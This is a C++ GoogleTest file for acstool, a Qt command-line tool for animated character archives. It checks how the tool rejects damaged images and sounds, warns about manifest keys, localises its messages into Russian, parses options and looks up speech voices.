    // The archive passes every manifest rule, but an image is too large.
    const QString folder = Folder(fixture::GoodManifest());
    // Written after Folder has laid out the good images, as Folder would replace it. The image
    // claims to be 2000 pixels wide.
    Write(folder + "/frames/a.png", fixture::PngClaiming(2000, 10));
    const ToolRun huge = Tool({"pack", folder, Path("Refused.acs")});
    EXPECT_EQ(huge.code, 1);
    // This message speaks of the archive instead of the folder, because the finished archive is
    // checked before it is put in place.
    EXPECT_THAT(huge.err,
                testing::StartsWith("The character file \"Refused.acs\": character.json:"));
    EXPECT_THAT(huge.err, HasSubstr("the image \"frames/a.png\" is too large: 2000×10 pixels"));
    EXPECT_FALSE(QFile::exists(Path("Refused.acs")));
}

// Damage that the reader leaves for the first time a frame is drawn or a sound played: pack
// finds it as check does, says so as check does, in acstool's words, and writes nothing.
TEST_F(AcsTool, PackRefusesEveryFileThatCheckRefuses) {
    const QByteArray png = fixture::Png(32, 40, QColor(10, 20, 200));
    QByteArray badChecksum = png;
    // Five bytes before the letters IEND is the last byte of the preceding checksum: four bytes of
    // length lie between.
    badChecksum[badChecksum.indexOf("IEND") - 5] ^= 0x55;
    const QByteArray wav = fixture::Wav();
    QByteArray slowWav = wav;
    // A sample rate of 500 a second, which nothing plays.
    slowWav[24] = static_cast<char>(0xF4);
    slowWav[25] = 0x01;
    QImage halfRed(64, 80, QImage::Format_ARGB32);
    halfRed.fill(QColor(10, 20, 200));
    // The picture is 64 by 80, twice the size of a 32 by 40 frame. The top 40 rows turn red and
    // the lower 40 keep the fill colour, so half of it can still match.
    for (int y = 0; y < 40; ++y) {
        for (int x = 0; x < 64; ++x) {
            halfRed.setPixelColor(x, y, Qt::red);
        }
    }
    QByteArray halfRedPng;
    QBuffer buffer(&halfRedPng);
    buffer.open(QIODevice::WriteOnly);
    halfRed.save(&buffer, "PNG");
    struct Case {
        const char* label;
        std::string entry;
        QByteArray bytes;
        std::string problem;
        bool with2x = false;
    };
    // Each case damages one entry, and its problem is a part of the message expected. The WAV cut
    // to 36 bytes loses the 8 bytes that open the data chunk in a 44-byte header, so it has no
    // samples. The 2× cases decode in part or in full, and the tool has to compare them with the
    // plain image.
    const std::vector<Case> cases{
        {"a PNG cut short", "frames/a.png", png.left(60),
         "the image \"frames/a.png\" is damaged and does not decode (it is cut short)"},
        {"a PNG with a wrong checksum", "frames/a.png", badChecksum, "(a checksum does not match)"},
        {"a WAV with no samples", "sounds/s.wav", wav.left(44 - 8),
         "the sound \"sounds/s.wav\" does not decode as a WAV file of 16-bit PCM"},
        {"a WAV too slow to play", "sounds/s.wav", slowWav,
         "the sound \"sounds/s.wav\" does not decode"},
        {"a 2× PNG cut short", "2x/frames/b.png", fixture::Png(32, 32, Qt::red).left(60),
         "the image \"2x/frames/b.png\" is damaged and does not decode (it is cut short)", true},
        {"a 2× image of another picture", "2x/frames/b.png", fixture::Png(32, 32, Qt::green),
         "the 2× image \"2x/frames/b.png\" does not show \"frames/b.png\"", true},
        {"a 2× image half of another picture", "2x/frames/a.png", halfRedPng,
         "the 2× image \"2x/frames/a.png\" does not show \"frames/a.png\"", true},
        {"a 2× image left blank", "2x/mouth/open.png", fixture::Png(16, 8, Qt::transparent),
         "the 2× image \"2x/mouth/open.png\" does not show \"mouth/open.png\": they differ by "
         "25% on average (at most 12.5%)",
         true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        const QJsonObject manifest = c.with2x ? fixture::GoodManifest2x() : fixture::GoodManifest();
        const std::vector<fixture::Entry> media =
            c.with2x ? fixture::GoodMedia2x() : fixture::GoodMedia();
        const QString folder = Folder(manifest, media);
        // Overwrites one file of the folder just laid out. The next case lays out its media again,
        // so the damage does not carry over.
        Write(folder + "/" + QString::fromStdString(c.entry), c.bytes);
        const ToolRun pack = Tool({"pack", folder, Path("Refused.acs")});
        EXPECT_EQ(pack.code, 1);
        EXPECT_THAT(pack.err, HasSubstr("The character file \"Refused.acs\": "));
        EXPECT_THAT(pack.err, HasSubstr(c.problem));
        EXPECT_THAT(pack.err, testing::Not(HasSubstr("CRC")));
        EXPECT_FALSE(QFile::exists(Path("Refused.acs")));

        // Builds by hand the archive that pack refused to write, with the same damaged bytes, so
        // that check meets the same contents.
        std::vector<fixture::Entry> entries{{"character.json", QJsonDocument(manifest).toJson()}};
        for (const fixture::Entry& entry : media) {
            entries.push_back({entry.name, entry.name == c.entry ? c.bytes : entry.bytes});
        }
        Write(Path("Refused.acs"), fixture::Zip(entries));
        const ToolRun check = Tool({"check", Path("Refused.acs")});
        EXPECT_EQ(check.code, 1);
        // The whole error text must be equal, which is possible because both commands speak of a
        // file called Refused.acs.
        EXPECT_EQ(check.err, pack.err) << "pack and check say the same";
        // Left in place, this file would make the next case report that pack had written it.
        QFile::remove(Path("Refused.acs"));
    }
}

TEST_F(AcsTool, UnknownKeysAreWarningsThatOnlyStrictRefuses) {
    QJsonObject manifest = fixture::GoodManifest();
    // The states are copied under the misspelt key before the right one is removed; in the other
    // order there would be nothing left to copy.
    fixture::Set(manifest, {"sates"}, manifest["states"]);
    manifest.remove("states");
    const ToolRun pack = Tool({"pack", Folder(manifest), Path("Sates.acs")});
    ASSERT_EQ(pack.code, 0) << pack.err;
    // MatchesRegex has to cover the whole text, so this also proves that the warning is printed
    // once and nothing comes with it. Pack names the manifest by its path in the folder.
    EXPECT_THAT(pack.err,
                testing::MatchesRegex(Path("folder").toStdString() +
                                      "/character.json:[0-9]+:[0-9]+: sates: unknown key, "
                                      "ignored \\(did you mean \"states\"\\?\\)\n"));
    // Warnings alone leave the exit code at 0. The verdict goes to the output and the warning to
    // the error stream, where it names the archive instead of the folder.
    const ToolRun check = Tool({"check", Path("Sates.acs")});
    EXPECT_EQ(check.code, 0);
    EXPECT_THAT(check.out, HasSubstr("\"Sates.acs\": sound, with warnings\n"));
    EXPECT_THAT(check.err,
                testing::MatchesRegex("The character file \"Sates.acs\": "
                                      "character.json:[0-9]+:[0-9]+: sates: unknown "
                                      "key, ignored \\(did you mean \"states\"\\?\\)\n"));
    const ToolRun strict = Tool({"check", "--strict", Path("Sates.acs")});
    EXPECT_EQ(strict.code, 1);
    // A refused file gets no verdict on the output, so a script reading that stream does not find
    // the word "sound".
    EXPECT_EQ(strict.out, "");
    EXPECT_THAT(strict.err, HasSubstr("refused for its warnings (--strict)"));

    Write(Path("Good.acs"), fixture::GoodCharacter());
    const ToolRun good = Tool({"check", "--strict", Path("Good.acs")});
    EXPECT_EQ(good.code, 0) << good.err;
    // A character without warnings passes --strict in silence on the error stream.
    EXPECT_EQ(good.err, "");
}

TEST_F(AcsTool, HelpGoesToTheOutputAndAWrongCallToTheErrorStreamWithExitCodeTwo) {
    struct Case {
        QStringList arguments;
        int code;
        const char* usage;
    };
    // Asking for help, in any of the forms listed, gives 0; a missing or unknown command, too few
    // or too many arguments and a misspelt option give 2. A misspelt option is not taken for a
    // file name, and where the command is known its own usage is shown.
    const std::vector<Case> cases{
        {{"--help"}, 0, "Usage: acstool COMMAND ARGUMENTS"},
        {{"-h"}, 0, "Usage: acstool COMMAND ARGUMENTS"},
        {{"help"}, 0, "Usage: acstool COMMAND ARGUMENTS"},
        {{"help", "pack"}, 0, "Usage: acstool pack FOLDER FILE.acs\n"},
        {{"preview", "--help"}, 0, "Usage: acstool preview FILE.acs ANIMATION OUT.png\n"},
        {{}, 2, "Usage: acstool COMMAND ARGUMENTS"},
        {{"frobnicate"}, 2, "Usage: acstool COMMAND ARGUMENTS"},
        {{"help", "frobnicate"}, 2, "Usage: acstool COMMAND ARGUMENTS"},
        {{"check"}, 2, "Usage: acstool check [--strict] FILE.acs"},
        {{"check", "--strikt", "Good.acs"}, 2, "Usage: acstool check [--strict] FILE.acs"},
        {{"pack", "only-one"}, 2, "Usage: acstool pack FOLDER FILE.acs"},
        {{"unpack", "--forse", "a.acs", "out"}, 2, "Usage: acstool unpack [--force]"},
        {{"say", "--voice", "en", "--out", "x.wav"}, 2, "Usage: acstool say --voice VOICE"},
        {{"say", "--voice", "en", "one", "two"}, 2, "Usage: acstool say --voice VOICE"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.arguments.join(' ').toStdString());
        // Runs in the temporary folder, because some calls name x.wav without a path and the check
        // after the loop looks for it there.
        const ToolRun run = Tool(c.arguments, dir_.path());
        EXPECT_EQ(run.code, c.code);
        EXPECT_THAT(c.code == 0 ? run.out : run.err, HasSubstr(c.usage));
        // The stream that does not carry the usage must stay empty.
        EXPECT_EQ(c.code == 0 ? run.err : run.out, "");
    }
    EXPECT_FALSE(QFileInfo::exists(Path("x.wav")));
    EXPECT_THAT(Tool({"help", "frobnicate"}).err, HasSubstr("no command \"frobnicate\""));
}

// Russian under a Russian locale, English under any other, as the C library picks the locale of
// messages: LC_ALL over LC_MESSAGES over LANG, and LANGUAGE only for a locale that is not "C".
TEST_F(AcsTool, SpeaksTheLanguageOfTheLocale) {
    struct Case {
        QStringList locale;
        bool russian;
    };
    const std::vector<Case> cases{
        {{"LANG=C"}, false},
        {{}, false},
        {{"LANG=ru_RU.UTF-8"}, true},
        {{"LANG=ru_UA.UTF-8"}, true},
        {{"LANG=de_DE.UTF-8"}, false},
        {{"LANG=C", "LC_ALL=ru_RU.UTF-8"}, true},
        {{"LANG=ru_RU.UTF-8", "LC_MESSAGES=C"}, false},
        {{"LANG=C", "LANGUAGE=ru"}, false},
        {{"LANG=en_US.UTF-8", "LANGUAGE=ru:en"}, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.locale.join(' ').toStdString());
        const ToolRun help = Tool({"help"}, {}, 0, c.locale);
        EXPECT_THAT(help.out, HasSubstr(c.russian ? "Использование: acstool КОМАНДА"
                                                  : "Usage: acstool COMMAND"));
        const ToolRun unknown = Tool({"voices", "Vulcan"}, {}, 0, c.locale);
        EXPECT_EQ(unknown.code, 1);
        EXPECT_THAT(unknown.err, HasSubstr(c.russian ? "Нет голоса \"Vulcan\""
                                                     : "No voice is named \"Vulcan\""));
    }
}

// Decodes the text as UTF-8 first, since a Cyrillic letter takes two bytes there and has no script
// until it is a character again.
bool HasCyrillic(const std::string& text) {
    const QString decoded = QString::fromStdString(text);
    return std::any_of(decoded.begin(), decoded.end(),
                       [](QChar c) { return c.script() == QChar::Script_Cyrillic; });
}

// Every layer's messages, from the archive and the manifest to acstool's own: not a Russian
// word under "C", and under a Russian locale no phrase of the English left, on files whose names
// are all English. A message is taken apart where its parts meet (": "), so that an English part
// inside a Russian sentence shows.
TEST_F(AcsTool, EveryMessageSpeaksTheLanguageOfTheLocale) {
    Write(Path("Good.acs"), fixture::GoodCharacter());
    Write(Path("Spoilt.acs"), fixture::Character(fixture::With({"width"}, -5)));
    // A file in the target folder makes the unpack below fail as not empty.
    Write(Path("full/notes.txt"), "mine");
    // Calls that bring out messages of several commands, most of them failures. The sound
    // character is there for the wording of a good result.
    std::vector<QStringList> calls{
        {"check", Path("Spoilt.acs")},
        {"check", Path("Good.acs")},
        {"unpack", Path("Good.acs"), Path("full")},
        {"unpack", Path("none.acs"), Path("out")},
        {"pack", Path("nowhere"), Path("x.acs")},
        {"preview", Path("Good.acs"), "Nope", Path("sheet.png")},
        {"say", "--voice", "en", "--out", Path("x.wav"), ""},
        {"frobnicate"},
    };
    int hostile = 0;
    // Adds a check of each hostile archive, which brings in the reader's messages. The files are
    // numbered because the calls run later and each needs its own.
    for (const fixture::Hostile& refused : fixture::HostileCases()) {
        const QString path = Path(QString("Hostile%1.acs").arg(++hostile));
        Write(path, refused.bytes);
        calls.push_back({"check", path});
    }
    // Names in quotes are the file's, the same in every language.
    const QRegularExpression quoted("\"[^\"]*\"");
    // Two neighbouring words of at least two Latin letters. A single word such as a key or a
    // format name may stand in both languages and is not taken for untranslated text.
    const QRegularExpression phrase("[A-Za-z]{2,} [A-Za-z]{2,}");
    for (const QStringList& call : calls) {
        SCOPED_TRACE(call.join(' ').toStdString());
        const ToolRun english = Tool(call);
        EXPECT_FALSE(HasCyrillic(english.out + english.err)) << english.out << english.err;
        const ToolRun russian = Tool(call, {}, 0, {"LANG=ru_RU.UTF-8"});
        // The language may change the words but not the outcome.
        EXPECT_EQ(russian.code, english.code);
        EXPECT_FALSE(russian.err.empty() && russian.out.empty());
        // Quoted names are removed from both texts, so an English file name in quotes does not
        // count as English left in the Russian message.
        const QString said = QString::fromStdString(russian.out + russian.err).remove(quoted);
        for (const QString& line : QString::fromStdString(english.out + english.err).split('\n')) {
            // A message such as: The character file "Spoilt.acs": character.json:1:2: width: ...
            // falls into "The character file", the place, the key and the reason. Parts without a
            // phrase, like the place and the key, are skipped, and the others must not occur in
            // the Russian text.
            for (const QString& part : QString(line).remove(quoted).split(": ")) {
                if (part.contains(phrase)) {
                    EXPECT_FALSE(said.contains(part)) << part.toStdString() << "\n"
                                                      << said.toStdString();
                }
            }
        }
    }
}

TEST_F(AcsTool, ANewCharacterPacksChecksAndPlaysEveryState) {
    // The first argument is the character's name and the second the folder to make. The tool runs
    // in the temporary folder, so the relative names in the following steps resolve there.
    const ToolRun made = Tool({"new", "Pip", "pip"}, dir_.path());
    ASSERT_EQ(made.code, 0) << made.err;
    const ToolRun pack = Tool({"pack", "pip", "Pip.acs"}, dir_.path());
    ASSERT_EQ(pack.code, 0) << pack.err;
    // The generated character has to pass the same checks as one made by hand, and each step uses
    // what the one before it produced.
    const ToolRun check = Tool({"check", "Pip.acs"}, dir_.path());
    EXPECT_EQ(check.code, 0) << check.err;
    const ToolRun info = Tool({"info", "Pip.acs"}, dir_.path());
    ASSERT_EQ(info.code, 0) << info.err;
    // The four movements may share one animation, but each state has to be given one.
    for (const char* line :
         {"Pip\n", "128×160\n", "  showing: Show\n", "  hiding: Hide\n", "  speaking: Speak\n",
          "  movingLeft: Fly\n", "  movingRight: Fly\n", "  movingUp: Fly\n", "  movingDown: Fly\n",
          "  gesturing: Hop\n", "  idling: Blink\n"}) {
        EXPECT_THAT(info.out, HasSubstr(line));
    }
    // The rest pose, the blink and the six mouths are pictures, not blanks.
    for (const char* image :
         {"images/rest.png", "images/blink.png", "mouth/closed.png", "mouth/slightly-open.png",
          "mouth/open.png", "mouth/wide.png", "mouth/round.png", "mouth/narrow.png"}) {
        SCOPED_TRACE(image);
        // A missing file or one that does not decode gives a null image, which is caught before
        // its pixels are read.
        const QImage picture(Path("pip/") + image);
        ASSERT_FALSE(picture.isNull());
        std::set<QRgb> colours;
        for (int y = 0; y < picture.height(); ++y) {
            for (int x = 0; x < picture.width(); ++x) {
                colours.insert(picture.pixel(x, y));
            }
        }
        // A blank or evenly filled image has one colour, and a plain two-colour shape has two or
        // three with its transparent ground, so more than three are asked for.
        EXPECT_GT(colours.size(), 3u);
    }
    // If the two were the same picture, the blink could not be seen.
    EXPECT_NE(QImage(Path("pip/images/rest.png")), QImage(Path("pip/images/blink.png")));
}

TEST_F(AcsTool, NewRefusesAFolderInUseAndANameNoCharacterCanHave) {
    Write(Path("used/notes.txt"), "mine");
    Write(Path("file"), "a file");
    struct Case {
        const char* label;
        QString name;
        QString folder;
        const char* problem;
    };
    // The first two cases have a good name and a bad place, the other three a bad name and a
    // folder that does not exist, so each refusal has a single cause. The long name has 65
    // letters.
    const std::vector<Case> cases{
        {"a folder that holds a file", "Pip", "used", "is not empty"},
        {"a file in the folder's place", "Pip", "file", "is not a folder"},
        {"an empty name", "", "fresh", "\"\" cannot name a character"},
        {"a name with a line break", "Pi\np", "fresh", "cannot name a character"},
        {"a name too long", QString(65, 'P'), "fresh", "cannot name a character"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        // The snapshot also shows that "fresh" is not created when the name is refused.
        const auto before = Snapshot(dir_.path());
        const ToolRun run = Tool({"new", c.name, c.folder}, dir_.path());
        EXPECT_EQ(run.code, 1);
        EXPECT_THAT(run.err, HasSubstr(c.problem));
        EXPECT_THAT(Changed(before, Snapshot(dir_.path())), testing::IsEmpty());
    }
}

// A character of three frames, each one colour, drawn left to right in the order they play.
TEST_F(AcsTool, PreviewDrawsEveryFrameInOrder) {
    const std::vector<std::pair<const char*, QColor>> frames{{"red", QColor(230, 20, 20)},
                                                             {"green", QColor(20, 200, 20)},
                                                             {"blue", QColor(20, 20, 230)}};
    QJsonArray list;
    std::vector<fixture::Entry> entries;
    for (const auto& [name, colour] : frames) {
        const QString file = QString("%1.png").arg(name);
        list.append(
            QJsonObject{{"duration", 40}, {"images", QJsonArray{QJsonObject{{"file", file}}}}});
        entries.push_back({file.toStdString(), fixture::Png(24, 24, colour)});
    }
    QJsonObject manifest = fixture::GoodManifest();
    // The states name Wave and Rest, which this manifest no longer has, and the mouths name images
    // that the archive will not hold, so both are removed.
    manifest.remove("states");
    manifest.remove("mouths");
    manifest["width"] = 24;
    manifest["height"] = 24;
    // The second animation has a frame without images. It serves to show that the error for an
    // unknown animation lists all the names.
    manifest["animations"] = QJsonArray{
        QJsonObject{{"name", "Lights"}, {"frames", list}},
        QJsonObject{{"name", "Dark"}, {"frames", QJsonArray{QJsonObject{{"duration", 1}}}}}};
    // The manifest goes to the front, which moves the images to indexes 1 to 3. The damage further
    // down relies on this: index 2 is green.png.
    entries.insert(entries.begin(), {"character.json", QJsonDocument(manifest).toJson()});
    Write(Path("Lights.acs"), fixture::Zip(entries));

    const ToolRun run = Tool({"preview", Path("Lights.acs"), "Lights", Path("sheet.png")});
    ASSERT_EQ(run.code, 0) << run.err;
    const QImage sheet(Path("sheet.png"));
    ASSERT_FALSE(sheet.isNull());
    // The mean x position of each frame's colour, in playing order.
    std::vector<double> middles;
    for (const auto& [name, colour] : frames) {
        SCOPED_TRACE(name);
        long long count = 0;
        double sum = 0;
        for (int y = 0; y < sheet.height(); ++y) {
            for (int x = 0; x < sheet.width(); ++x) {
                if (sheet.pixelColor(x, y) == colour) {
                    ++count;
                    sum += x;
                }
            }
        }
        // A whole frame has 24 × 24 = 576 pixels of its colour. Asking for 400 leaves room for
        // some that are drawn over, but not for a frame scaled down to half its size, which has
        // 144.
        EXPECT_GE(count, 20 * 20) << "the frame is drawn whole, at its own size";
        // A colour that is not found gets -1, which avoids a division by zero.
        middles.push_back(count > 0 ? sum / count : -1);
    }
    // Rising positions mean that red lies left of green and green left of blue.
    EXPECT_TRUE(std::is_sorted(middles.begin(), middles.end()));

    const ToolRun missing = Tool({"preview", Path("Lights.acs"), "Wave", Path("none.png")});
    EXPECT_EQ(missing.code, 1);
    EXPECT_THAT(missing.err, HasSubstr("no animation \"Wave\"; it has Lights, Dark"));
    EXPECT_FALSE(QFileInfo::exists(Path("none.png")));
    // Cuts the second of the three images. The preview has to fail as a whole and name the image,
    // with no sheet of the remaining frames written.
    entries[2].bytes = entries[2].bytes.left(60);
    Write(Path("Broken.acs"), fixture::Zip(entries));
    const ToolRun broken = Tool({"preview", Path("Broken.acs"), "Lights", Path("none.png")});
    EXPECT_EQ(broken.code, 1);
    EXPECT_THAT(broken.err, HasSubstr("\"green.png\""));
    EXPECT_FALSE(QFileInfo::exists(Path("none.png")));
}

// A voice is named by its GUID, its name as the list prints it, its language or its short name.
TEST_F(AcsTool, VoicesAreFoundByGuidNameLanguageOrShortName) {
    const ToolRun all = Tool({"voices"});
    ASSERT_EQ(all.code, 0) << all.err;
    const QStringList lines = QString::fromStdString(all.out).split('\n', Qt::SkipEmptyParts);
    const auto line = [&](const QString& name) {
        for (const QString& each : lines) {
            if (each.section(' ', 2) == name) {
                return each;
            }
        }
        return QString();
    };
    const QString russian = line("Russian (espeak-ng)");
    ASSERT_FALSE(russian.isEmpty()) << all.out;
    struct Case {
        QString voice;
        // The first voice listed, and a language every voice listed is of.
        QString first;
        QString language;
    };
    const std::vector<Case> cases{
        {russian.section(' ', 0, 0), russian, "ru"},
        {russian.section(' ', 0, 0).toLower(), russian, "ru"},
        {"ru", russian, "ru"},
        {"RU", russian, "ru"},
        {"Russian (espeak-ng)", russian, "ru"},
        {"Russian", russian, "ru"},
        {"en_US", line("English (America) (espeak-ng)"), "en-us"},
        {"en", line("English (Great Britain) (espeak-ng)"), "en"},
        {"kal", line("English, US \u2014 kal (flite)"), "en-us"},
        {"SLT", line("English, US \u2014 slt (flite)"), "en-us"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.voice.toStdString());
        const ToolRun run = Tool({"voices", c.voice});
        ASSERT_EQ(run.code, 0) << run.err;
        const QStringList found = QString::fromStdString(run.out).split('\n', Qt::SkipEmptyParts);
        ASSERT_FALSE(found.isEmpty());
        EXPECT_EQ(found.front(), c.first);
        for (const QString& each : found) {
            const QString tag = each.section(' ', 1, 1).toLower();
            EXPECT_TRUE(tag == c.language || tag.startsWith(c.language + "-"))
                << each.toStdString();
        }
    }
    for (const char* nothing :
         {"{00000000-0000-0000-0000-000000000000}", "{not a guid}", "r", "english (america"}) {
        SCOPED_TRACE(nothing);
        const ToolRun run = Tool({"voices", nothing});
        EXPECT_EQ(run.code, 1);
        EXPECT_EQ(run.out, "");
        const ToolRun say = Tool({"say", "--voice", nothing, "--out", Path("x.wav"), "text"});
        EXPECT_EQ(say.code, 1);
        EXPECT_THAT(say.err, HasSubstr("\"acstool voices\" lists the voices"));
        EXPECT_FALSE(QFileInfo::exists(Path("x.wav")));
    }
    // A short name that several voices have speaks with none of them, and says which they are.
    const ToolRun shared = Tool({"say", "--voice", "English, US", "--out", Path("x.wav"), "hi"});
    EXPECT_EQ(shared.code, 1);
    EXPECT_THAT(shared.err, HasSubstr("\"English, US\" names more than one voice: \"English, "
                                      "US \u2014 kal (flite)\", "));
    EXPECT_FALSE(QFileInfo::exists(Path("x.wav")));
}

// Each option as GNU spells it: its letter, its value joined or after '=', and --version.
TEST_F(AcsTool, TakesOptionsAsGnuSpellsThem) {
    Write(Path("Good.acs"), fixture::GoodCharacter());
    Write(Path("full/notes.txt"), "mine");
    struct Case {
        QStringList arguments;
        // A file or folder it writes.
        QString writes;
    };
    const std::vector<Case> cases{
        {{"say", "-v", "en", "-o", Path("a.wav"), "hi"}, Path("a.wav")},
        {{"say", "--voice=en", "--out=" + Path("b.wav"), "hi"}, Path("b.wav")},
        {{"say", "-ven", "-o" + Path("c.wav"), "hi"}, Path("c.wav")},
        {{"say", "-o", Path("d.wav"), "--mode=kal", "-hi"}, Path("d.wav")},
        {{"unpack", "-f", Path("Good.acs"), Path("full")}, Path("full/character.json")},
        {{"check", "-s", Path("Good.acs")}, {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.arguments.join(' ').toStdString());
        const ToolRun run = Tool(c.arguments);
        EXPECT_EQ(run.code, 0) << run.err;
        if (!c.writes.isEmpty()) {
            EXPECT_TRUE(QFileInfo::exists(c.writes));
        }
    }
    // A value left empty is no value.
    const ToolRun empty = Tool({"say", "--voice=", "--out=" + Path("e.wav"), "hi"});
    EXPECT_EQ(empty.code, 2);
    EXPECT_FALSE(QFileInfo::exists(Path("e.wav")));
    for (const char* version : {"--version", "-V"}) {
        const ToolRun run = Tool({version});
        EXPECT_EQ(run.code, 0);
        EXPECT_THAT(run.out,
                    testing::MatchesRegex("acstool \\(familiar\\) [0-9]+\\.[0-9]+\\.[0-9]+\n"));
    }
}

} // namespace
